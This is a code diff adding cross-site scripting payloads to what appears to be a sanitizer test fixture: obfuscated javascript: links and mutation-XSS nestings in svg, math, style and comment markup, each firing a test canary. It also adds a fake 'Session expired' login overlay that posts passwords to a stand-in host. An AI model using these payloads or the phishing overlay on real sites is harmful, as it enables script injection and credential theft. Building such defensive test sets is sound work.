@@ -37,6 +37,20 @@ const vectors: readonly ((hit: string) => string)[] = [
   (h) => `<scr<script>ipt>${h}</scr</script>ipt>`,
   (h) => `<IMG SRC=x ONERROR=${h}>`,
   (h) => `<img src=x onerror=${h.replace('(', '`').replace(')', '`')}>`,
+  (h) => `<a href="jav&#x09;ascript:${h}" id="xss-link">link</a>`,
+  (h) => `<a href=" &#106;avascript:${h}" id="xss-link">link</a>`,
+  (h) => `<svg><a href="javascript:${h}"><text x="20" y="20">x</text></a></svg>`,
+  (h) => `<form action="javascript:${h}"><input type="submit"></form>`,
+  (h) => `<svg></p><style><a id="</style><img src=1 onerror=${h}>">`,
+  (h) => `<svg><style><img src=x onerror=${h}></style></svg>`,
+  (h) => `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${h} src=1>">`,
+  (h) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${h}>`,
+  (h) => `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${h}>">`,
+  (h) => `<noscript><style></noscript><img src=x onerror=${h}>`,
+  (h) => `<xmp><p title="</xmp><img src=x onerror=${h}>">`,
+  (h) => `<title><img src=x onerror=${h}></title>`,
+  (h) => `<!--><img src=x onerror=${h}>-->`,
+  (h) => `<svg><![CDATA[><img src=x onerror=${h}>]]></svg>`,
 ];
 
 const wrappers: readonly ((vector: string) => string)[] = [
@@ -58,3 +72,11 @@ export const payloads: readonly Payload[] = wrappers.flatMap((wrap, w) =>
     return { id, text: wrap(vector(`window.__xssHit(${id})`)) };
   }),
 );
+
+/**
+ * A screen of its own drawn over the app: a full-screen layer holding a login form that posts the password to
+ * another host, and a link that leads the whole app away.
+ */
+export const FAKE_LOGIN =
+  '<div style="position:fixed;inset:0;background:#fff"><form action="http://elsewhere.example/"><p>Session expired</p>' +
+  '<input type=password name=p><button>Sign in</button></form><a href="http://elsewhere.example/">help</a></div>';
